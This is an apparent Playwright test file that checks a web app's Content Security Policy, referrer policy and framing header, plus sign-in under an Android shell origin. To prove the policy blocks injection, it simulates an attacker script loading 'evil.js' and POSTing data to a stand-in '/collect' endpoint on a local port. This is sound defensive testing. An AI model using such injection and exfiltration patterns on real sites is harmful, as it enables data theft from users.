import { DEMO_ACCOUNT } from '../dev/demoBackend';
import { servicesOrigin } from '../playwright.config';
import { expect, type Page, test } from './support';

const policyOf = (page: Page) =>
  page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content', { timeout: 2000 });

test('the page carries its policies, and the watch of every journey sees a breach', async ({
  page,
  policyWatch,
}) => {
  await page.goto('/');
  await page.locator('.route[data-route="/Login"]').waitFor();
  expect(await policyOf(page)).toBe(
    "default-src 'self'; script-src 'self'; style-src 'self'; img-src 'self' data:; " +
      `connect-src 'self' ${servicesOrigin}; frame-src ${servicesOrigin}; ` +
      "object-src 'none'; base-uri 'none'; form-action 'self'",
  );
  await expect(page.locator('meta[name="referrer"]')).toHaveAttribute(
    'content',
    'strict-origin-when-cross-origin',
  );
  const framing = await page.request.get('/');
  expect(framing.headers()['content-security-policy']).toBe("frame-ancestors 'none'");

  // What a script that got into the page would try: a style sheet of its own, a style attribute,
  // a script from elsewhere, sending to another host.
  policyWatch.allow(/style-src|script-src|connect-src|127\.0\.0\.1:9\//);
  const outcome = await page.evaluate(async () => {
    const style = document.createElement('style');
    style.textContent = '#app { display: none }';
    document.head.append(style);
    const marked = document.createElement('div');
    marked.setAttribute('style', 'width: 123px');
    document.body.append(marked);
    const script = document.createElement('script');
    script.src = 'http://127.0.0.1:9/evil.js';
    document.head.append(script);
    const sent = await fetch('http://127.0.0.1:9/collect', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    return {
      hidden: getComputedStyle(document.getElementById('app')!).display === 'none',
      width: marked.getBoundingClientRect().width === 123,
      sent,
    };
  });
  expect(outcome).toEqual({ hidden: false, width: false, sent: 'refused' });
  await expect
    .poll(() => policyWatch.seen.join('\n'))
    .toMatch(/style-src-elem[\s\S]*style-src-attr[\s\S]*script-src-elem[\s\S]*connect-src/);
});

test.describe("in the Android shell's origin, https://localhost", () => {
  const SHELL = 'https://localhost';
  // Served through the journey, the page has no loopback address of its own, so Chromium asks
  // before it reaches the demo services on 127.0.0.1; on a phone the backend is a public host.
  test.use({ permissions: ['local-network-access'] });

  /** Serves the test build under the shell's origin, as the shell serves the app's files. */
  async function serveAsShell(page: Page, appOrigin: string): Promise<void> {
    await page.route(`${SHELL}/**`, async (route) => {
      const { pathname, search } = new URL(route.request().url());
      const response = await route.fetch({ url: `${appOrigin}${pathname}${search}` });
      await route.fulfill({ response });
    });
  }

  test('the app starts, signs in and lists the devices under the same policy', async ({
    page,
    baseURL,
  }) => {
    await serveAsShell(page, baseURL!);
    await page.goto(`${SHELL}/`);
    await page.locator('.route[data-route="/Login"]').waitFor();
    expect(await page.evaluate(() => location.origin)).toBe(SHELL);
    expect(await policyOf(page)).toContain("script-src 'self'");

    await page.getByLabel('Email', { exact: true }).fill(DEMO_ACCOUNT.email);
    await page.getByLabel('Password', { exact: true }).fill(DEMO_ACCOUNT.password);
    await page.getByRole('button', { name: 'Login' }).click();
    await page.locator('.route[data-route="/Home"]').waitFor();
    await page.getByRole('button', { name: /Devices/ }).click();
    await expect(page.locator('.device-row').first()).toBeVisible();
    // The style sheet, the fonts and the images came from 'self' under this origin.
    expect(
      await page.evaluate(() => getComputedStyle(document.querySelector('.route')!).position),
    ).toBe('fixed');
    await expect
      .poll(() =>
        page.evaluate(() =>
          [...document.fonts].some((f) => f.family.includes('Roboto') && f.status === 'loaded'),
        ),
      )
      .toBe(true);
  });
});
